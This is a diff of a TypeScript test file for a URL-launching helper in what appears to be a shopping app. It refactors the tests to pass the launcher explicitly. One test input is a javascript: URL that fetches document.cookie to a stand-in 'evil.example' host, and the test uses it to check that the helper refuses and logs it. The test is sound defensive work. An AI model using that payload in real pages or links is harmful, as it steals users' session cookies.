@@ -1,7 +1,7 @@
-import { afterEach, beforeEach, describe, expect, it } from 'vitest';
+import { beforeEach, describe, expect, it } from 'vitest';
 import { installFakeConfig, type FakeConfig } from '../../core/config/testing';
 import { installRecordingLoggers, type RecordingLoggingService } from '../../logger/testing';
-import { FakeUrlLauncher, setUrlLauncher } from '../../platform/device/url-launcher';
+import { FakeUrlLauncher } from '../../platform/device/url-launcher';
 import { UrlHelper } from './url-helper';
 
 let launcher: FakeUrlLauncher;
@@ -10,11 +10,9 @@ let config: FakeConfig;
 
 beforeEach(() => {
   launcher = new FakeUrlLauncher();
-  setUrlLauncher(launcher);
   logger = installRecordingLoggers().logger;
   config = installFakeConfig();
 });
-afterEach(() => setUrlLauncher(undefined));
 
 describe('UrlHelper.launchUrl (shopping)', () => {
   it.each([
@@ -24,7 +22,7 @@ describe('UrlHelper.launchUrl (shopping)', () => {
     'mailto:sales@dealer.example.com',
     'http://localhost:4173/report',
   ])('opens %s in an external application', async (url) => {
-    expect(await UrlHelper.launchUrl(url)).toBe(true);
+    expect(await UrlHelper.launchUrl(launcher, url)).toBe(true);
     expect(launcher.launches).toEqual([
       { url: new URL(url).href, mode: 'externalApplication', options: undefined },
     ]);
@@ -40,14 +38,14 @@ describe('UrlHelper.launchUrl (shopping)', () => {
     ['intent://scan/#Intent;scheme=zxing;end'],
     ['http://dealer.example.com/'],
   ])('opens nothing for %j', async (url) => {
-    expect(await UrlHelper.launchUrl(url)).toBe(false);
+    expect(await UrlHelper.launchUrl(launcher, url)).toBe(false);
     expect(launcher.launches).toEqual([]);
     expect(launcher.canLaunchQueries).toEqual([]);
   });
 
   it('logs a refused URL without its query', async () => {
-    await UrlHelper.launchUrl('javascript:fetch("https://evil.example/?c="+document.cookie)');
-    await UrlHelper.launchUrl('http://dealer.example.com/page?token=abc');
+    await UrlHelper.launchUrl(launcher, 'javascript:fetch("https://evil.example/?c="+document.cookie)');
+    await UrlHelper.launchUrl(launcher, 'http://dealer.example.com/page?token=abc');
     expect(logger.messages()).toEqual([
       'UrlHelper launchUrl: refused URL: javascript:',
       'UrlHelper launchUrl: refused URL: http://dealer.example.com/page',
@@ -56,15 +54,15 @@ describe('UrlHelper.launchUrl (shopping)', () => {
 
   it('gives false when the platform cannot open the URL, and its own answer otherwise', async () => {
     launcher.canLaunchAnswer = false;
-    expect(await UrlHelper.launchUrl('tel:5551234567')).toBe(false);
+    expect(await UrlHelper.launchUrl(launcher, 'tel:5551234567')).toBe(false);
     expect(launcher.launches).toEqual([]);
 
     launcher.canLaunchAnswer = true;
     launcher.answers.externalApplication = false;
-    expect(await UrlHelper.launchUrl('tel:5551234567')).toBe(false);
+    expect(await UrlHelper.launchUrl(launcher, 'tel:5551234567')).toBe(false);
 
     launcher.answers.externalApplication = new Error('no activity found');
-    expect(await UrlHelper.launchUrl('https://dealer.example.com/')).toBe(false);
+    expect(await UrlHelper.launchUrl(launcher, 'https://dealer.example.com/')).toBe(false);
     expect(logger.messages().at(-1)).toBe(
       'UrlHelper launchUrl: launch failed for URL: https://dealer.example.com/. Error: Error: no activity found',
     );
